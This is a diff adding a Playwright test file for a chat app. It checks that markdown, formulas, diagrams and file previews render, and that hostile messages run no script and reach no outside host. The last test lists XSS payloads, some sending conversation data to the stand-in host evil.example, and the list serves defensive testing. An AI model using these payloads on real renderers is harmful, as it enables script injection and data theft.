@@ -1,0 +1,185 @@
+import type { Page } from '@playwright/test'
+import type { ChatHistoryMessage } from '../app/renderer/chat/chat-message'
+import { sampleMedia } from '../backend/media'
+import { OPERATIONS_KEY } from '../backend/samples/conversations'
+import type { LocalBackend } from '../backend/server'
+import { expectAccessible } from './accessibility'
+import { expect, test } from './app'
+
+const timeline = (page: Page) => page.getByRole('region', { name: 'Messages' })
+
+/** Opens a conversation of these messages. */
+async function openWith(page: Page, backend: LocalBackend, messages: Partial<ChatHistoryMessage>[]) {
+  backend.steering.answer('chat.history', {
+    messages: messages.map((message, index) => ({
+      role: 'assistant',
+      content: '',
+      created_at: new Date(Date.UTC(2025, 2, 3, 8, index)).toISOString(),
+      ...message,
+    })),
+    hasMore: false,
+  })
+  await page.goto(`/chat/${encodeURIComponent(OPERATIONS_KEY)}`)
+}
+
+const ANSWER = `# Report
+
+The margin is $m = \\frac{r - c}{r}$ and costs $5 to $10.
+
+\`\`\`js
+const cups = 12
+\`\`\`
+
+\`\`\`mermaid
+flowchart LR
+  Order --> Delivery
+\`\`\`
+
+\`\`\`mermaid
+flowchart LR
+  Order --
+\`\`\`
+
+> [!TIP]
+> Call before noon
+
+| Branch | Cups |
+| --- | ---: |
+| Thảo Điền | 41 |
+
+- [x] Done
+
+Read [the guide](/v1/files/training/new-barista.md), then the [menu](/v1/files/menu/tet-menu.jpg).[^1]
+
+![Tết menu](/v1/files/menu/tet-menu.jpg)
+
+[^1]: As of March`
+
+test('an answer shows code, formulas, diagrams, pictures and files as what they are', async ({ page, backend }) => {
+  await openWith(page, backend, [{ content: ANSWER }])
+  const answer = timeline(page)
+  await expect(answer.locator('.katex')).toHaveCount(1)
+  await expect(answer.locator('.hljs-keyword')).toHaveText('const')
+
+  const diagram = answer.locator('.md-diagram > svg')
+  await expect(diagram).toContainText('Delivery')
+  const light = await diagram.evaluate((svg) => svg.outerHTML)
+  await page.emulateMedia({ colorScheme: 'dark' })
+  await expect.poll(() => diagram.evaluate((svg, before) => svg.outerHTML !== before, light)).toBe(true)
+  await expect(answer.getByText("The Mermaid diagram can't be shown.")).toBeVisible()
+  await answer.getByText('Show the Mermaid source').click()
+  await expect(answer.locator('.md-diagram pre')).toContainText('Order --')
+  await expectAccessible(page)
+
+  await answer.getByRole('button', { name: 'the guide' }).click()
+  const preview = page.getByRole('dialog', { name: 'the guide' })
+  await expect(preview.getByRole('heading', { name: 'Your first week' })).toBeVisible()
+  await page.keyboard.press('Escape')
+  await expect(preview).toBeHidden()
+
+  // The conversation's lightbox knows the picture by the same address.
+  await answer.getByRole('button', { name: 'Tết menu' }).click()
+  const lightbox = page.getByRole('dialog', { name: 'Tết menu' })
+  await expect(lightbox.getByRole('img')).toHaveJSProperty('complete', true)
+  expect(await lightbox.getByRole('img').evaluate((image: HTMLImageElement) => image.naturalWidth)).toBeGreaterThan(0)
+  await page.keyboard.press('Escape')
+  await expect(lightbox).toBeHidden()
+})
+
+test('pages through the files of a conversation', async ({ page, backend }) => {
+  const photos = [1, 2, 3].map((number) => sampleMedia('tet-menu.jpg', { file_name: `photo-${number}.jpg` }))
+  await openWith(page, backend, [{ role: 'user', content: 'Three photos', media_refs: photos }])
+  await timeline(page).getByRole('button', { name: 'photo-1.jpg' }).click()
+  const lightbox = page.getByRole('dialog')
+  await expect(lightbox).toContainText('1 / 3 · photo-1.jpg')
+  await page.keyboard.press('ArrowLeft')
+  await page.keyboard.press('ArrowRight')
+  await expect(lightbox).toContainText('2 / 3 · photo-2.jpg')
+  await lightbox.getByRole('button', { name: 'Next' }).click()
+  await expect(lightbox.getByRole('button', { name: 'Next' })).toBeHidden()
+  await page.keyboard.press('Escape')
+  await expect(lightbox).toBeHidden()
+})
+
+/** Each tries to run a script, which would set `attacked`, or to call another host. */
+const ATTACKS = [
+  '<script>attacked = true</script>',
+  '<img src=x onerror="attacked = true">',
+  '<svg onload="attacked = true"><image href="https://evil.example/a.png"></svg>',
+  '<iframe srcdoc="<script>parent.attacked = true</script>"></iframe><iframe src="https://evil.example"></iframe>',
+  '<details open ontoggle="attacked = true"><summary>x</summary></details>',
+  '<style>@import "https://evil.example/a.css"; * { background: url(https://evil.example/b) }</style>',
+  '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example">',
+  '<link rel="stylesheet" href="https://evil.example/a.css"><form action="https://evil.example"><input autofocus onfocus="attacked=true">',
+  '[click](javascript:attacked=true) [click](JaVaScRiPt:attacked=true) [click](&#106;avascript:attacked=true)',
+  '[click](data:text/html,<script>opener.attacked=true</script>) [click](vbscript:x) [click]( java\nscript:attacked=true)',
+  '<javascript:attacked=true> [ref] ![ref]\n\n[ref]: javascript:attacked=true',
+  '![x](javascript:attacked=true) ![x](data:image/svg+xml,<svg/onload=attacked=true>) ![x](http://)',
+  '![stolen](https://evil.example/?secret=conversation) ![stolen](//evil.example/a.png)',
+  '[x](https://ok.example "\\" onmouseover=\\"attacked=true") `<img src=x onerror=attacked=true>`',
+  '$\\href{javascript:attacked=true}{x} \\includegraphics{https://evil.example/a.png} \\htmlStyle{background:url(https://evil.example)}{x}$',
+  '$$\n\\url{javascript:attacked=true} <img src=x onerror=attacked=true>\n$$',
+  '```"><img src=x onerror=attacked=true>\n<script>attacked = true</script>\n```',
+  '```html\n<img src=x onerror="attacked = true">\n```',
+  '```mermaid\nflowchart LR\n  A["<img src=x onerror=attacked=true>"] --> B\n  click A "javascript:attacked=true"\n  click B call attacked()\n```',
+  '```mermaid\n%%{init: {"securityLevel": "loose", "htmlLabels": true, "themeCSS": "*{background:url(https://evil.example)}"}}%%\nflowchart LR\n  A@{ img: "https://evil.example/a.png", label: "x" } --> B["<script>attacked=true</script>"]\n```',
+  '> [!note] <img src=x onerror=attacked=true>\n> [[<img src=x onerror=attacked=true>]]',
+  '<file name="<img src=x onerror=attacked=true>.md" mime="text/html"><script>attacked = true</script></file>',
+  '[Forwarded from <img src=x onerror=attacked=true> at <script>attacked=true</script>]\n[Replying to <img src=x onerror=attacked=true>]\n<svg onload=attacked=true>\n[/Replying]',
+  '\u202Ejavascript:attacked=true\u202C <a href="javascript:attacked=true">x</a> https://evil.example/"onmouseover="attacked=true',
+]
+
+test('hostile texts run nothing and call nobody', async ({ page, backend }) => {
+  const signs: string[] = []
+  page.on('request', (request) => {
+    if (!/^(blob|data):/.test(request.url()) && !request.url().startsWith(backend.url)) signs.push(request.url())
+  })
+  // A policy that had to stop something means that something was tried.
+  page.on('console', (message) => /content security policy/i.test(message.text()) && signs.push(message.text()))
+  page.on('pageerror', (error) => signs.push(error.message))
+
+  const file = (name: string, index: number) => ({
+    id: `file-${index}`,
+    kind: ['image', 'video', 'document'][index % 3],
+    status: 'available',
+    file_name: name,
+    mime_type: name,
+    prompt: name,
+    view_url: '/v1/files/menu/tet-menu.jpg',
+    download_url: 'javascript:attacked=true',
+  })
+  await openWith(
+    page,
+    backend,
+    ATTACKS.flatMap((attack, index): Partial<ChatHistoryMessage>[] => [
+      { role: 'user', content: attack, media_refs: [file(attack, index)] },
+      {
+        content: '',
+        thinking: attack,
+        tool_calls: [{ id: `call-${index}`, name: attack, arguments: { path: attack, url: attack } }],
+      },
+      { role: 'tool', name: attack, tool_call_id: `call-${index}`, content: attack, is_error: index % 2 === 0 },
+      { content: attack },
+    ]),
+  )
+
+  const messages = timeline(page)
+  await expect(messages.getByText('https://evil.example/"onmouseover', { exact: false }).last()).toBeVisible()
+  // Everything comes into view once, with all its details open.
+  const schemes = new Set<string>()
+  for (let isMore = true; isMore; await page.waitForTimeout(200)) {
+    const seen = await messages.evaluate((element) => {
+      for (const closed of element.querySelectorAll<HTMLElement>('[aria-expanded="false"], summary')) closed.click()
+      const top = element.scrollTop
+      element.scrollTop -= element.clientHeight * 0.8
+      const links = [...element.querySelectorAll<HTMLAnchorElement>('a[href]')]
+      return { schemes: links.map(({ protocol }) => protocol), isMore: element.scrollTop < top }
+    })
+    for (const scheme of seen.schemes) schemes.add(scheme)
+    isMore = seen.isMore
+  }
+  await expect(messages.getByText(ATTACKS[0] ?? '').first()).toBeVisible()
+  expect([...schemes].filter((scheme) => !['http:', 'https:', 'mailto:'].includes(scheme))).toEqual([])
+  expect(await page.evaluate(() => 'attacked' in window)).toBe(false)
+  expect(signs).toEqual([])
+})
